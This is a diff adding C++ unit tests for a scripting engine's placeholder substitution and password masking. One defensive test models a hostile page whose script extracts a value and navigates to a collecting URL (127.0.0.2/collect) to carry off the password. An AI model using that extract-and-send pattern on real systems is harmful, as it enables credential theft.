@@ -1,0 +1,115 @@
+#include "EngineFixture.h"
+#include "klickrun/script/Placeholders.h"
+#include "klickrun/script/SecretMask.h"
+
+namespace klickrun::testing {
+namespace {
+
+// TEXT2 is the portal's password: no page text may send it anywhere, and no
+// display for people shows it.
+constexpr const char* kPassword = "geheim";
+
+struct Substitution {
+    const char* name;
+    ScriptVariables variables;
+    std::string line;
+    std::string expected;
+
+    friend void PrintTo(const Substitution& s, std::ostream* out) { *out << s.name; }
+};
+
+class PlaceholderPass : public EngineFixture, public ::testing::WithParamInterface<Substitution> {};
+
+// SETTEXT1= shows the line as substituted: what it publishes is the result.
+TEST_P(PlaceholderPass, ValuesPutInAreNeverScannedAgain) {
+    const Substitution& s = GetParam();
+    start({"SETTEXT1=" + s.line});
+    engine.variables() = s.variables;
+    tick();
+    EXPECT_TRUE(logged("publish TEXT1=" + s.expected)) << ::testing::PrintToString(host.log);
+}
+
+const Substitution kSubstitutions[] = {
+    {"PageTextNamingText2StaysText", {"[TEXT2]", kPassword, 0, 0}, "q=[TEXT1]", "q=[TEXT2]"},
+    {"PageTextNamingText2BesideARealText2",
+     {"[TEXT2]", "pw", 0, 0},
+     "[TEXT1]|[TEXT2]",
+     "[TEXT2]|pw"},
+    {"PageTextNamingANumber", {"[ZAHL1]", "", 7, 0}, "[TEXT1]", "[ZAHL1]"},
+    {"AnEmptyValueJoinsNoNewPlaceholder", {"", kPassword, 0, 0}, "[TEXT[TEXT1]2]", "[TEXT2]"},
+    {"ValueNamingTheWindowSize", {"[BrowserWidth]", "", 0, 0}, "[TEXT1]", "[BrowserWidth]"},
+    {"OrderInTheLineIsKept", {"a", "b", 1, 2}, "[ZAHL2][TEXT2][ZAHL1][TEXT1]", "2b1a"},
+    {"OnlyTheFirstOfEachStill", {"a", "", 0, 0}, "[TEXT1][TEXT1]", "a[TEXT1]"},
+};
+
+INSTANTIATE_TEST_SUITE_P(Secret, PlaceholderPass, ::testing::ValuesIn(kSubstitutions),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+TEST(Placeholders, OverlappingPlaceholdersLeaveTheLaterOne) {
+    Placeholders placeholders;
+    placeholders.add("[AB]", "1");
+    placeholders.add("B]C", "2");
+    EXPECT_EQ(placeholders.replaceFirstOfEach("x[AB]Cy"), "x1Cy");
+}
+
+class SecretHandling : public EngineFixture {};
+
+// The hostile page of the probe: a text "[TEXT2]" that a script extracts into
+// TEXT1 and then sends to a collecting address.
+TEST_F(SecretHandling, AHostilePageCannotSendThePasswordAway) {
+    host.html = "<p>Name: <b>[TEXT2]</b></p>";
+    start({"SUCHETEXT1:Name", "<b>", "</b>", "http://127.0.0.2/collect?q=[TEXT1]"});
+    engine.variables().TEXT2 = kPassword;
+    runToEnd();
+    EXPECT_TRUE(logged("navigate http://127.0.0.2/collect?q=[TEXT2]"))
+        << ::testing::PrintToString(host.log);
+    // The data-exchange items are for other programs; they carry the value.
+    for (const std::string& entry : host.log) {
+        if (!entry.starts_with("publish ")) {
+            EXPECT_EQ(entry.find(kPassword), std::string::npos) << entry;
+        }
+    }
+}
+
+TEST_F(SecretHandling, LabelStatusAndMessagesShowText2AsDots) {
+    start({"SETTEXT2=" + std::string(kPassword), "INDEX:INDEX,x,[TEXT2]", "TESTON",
+           "SUCHE:[TEXT2]", "SETZAHL1=1", "SETZAHL1=2", "MELDUNG:Passwort [TEXT2]"});
+    runToEnd();
+    const std::string dots = "••••••";
+    EXPECT_TRUE(logged("publish TEXT2=geheim")) << "other programs still read the value";
+    EXPECT_TRUE(logged("label T1:  T2:" + dots + "  Z1:0  Z2:0"))
+        << ::testing::PrintToString(host.log);
+    EXPECT_TRUE(logged("window Passwort " + dots)) << ::testing::PrintToString(host.log);
+    EXPECT_EQ(host.statusText.find(kPassword), std::string::npos) << host.statusText;
+    for (const std::string& entry : host.log) {
+        if (!entry.starts_with("publish ") && !entry.starts_with("index ")) {
+            EXPECT_EQ(entry.find(kPassword), std::string::npos) << entry;
+        }
+    }
+}
+
+TEST_F(SecretHandling, IndexFailureStatusShowsText2AsDots) {
+    start({"INDEX:INDEX,x,[TEXT2]"});
+    engine.variables().TEXT2 = kPassword;
+    tick();
+    EXPECT_EQ(host.statusText, "Fehler Script: Index => x => ••••••");
+}
+
+TEST(SecretMask, DotsPerCharacterEveryOccurrence) {
+    const struct {
+        std::string secret;
+        std::string text;
+        std::string hidden;
+    } cases[] = {
+        {"", "nichts [TEXT2]", "nichts [TEXT2]"},
+        {"pw", "pw:pw!", "••:••!"},
+        {"pässwort", "Wert=pässwort", "Wert=••••••••"},
+        {"abc", "ab", "ab"},
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ(SecretMask(c.secret).hide(c.text), c.hidden) << c.secret;
+    EXPECT_EQ(SecretMask("pw").replace("FORM:0,p,pw", "[TEXT2]"), "FORM:0,p,[TEXT2]");
+}
+
+} // namespace
+} // namespace klickrun::testing
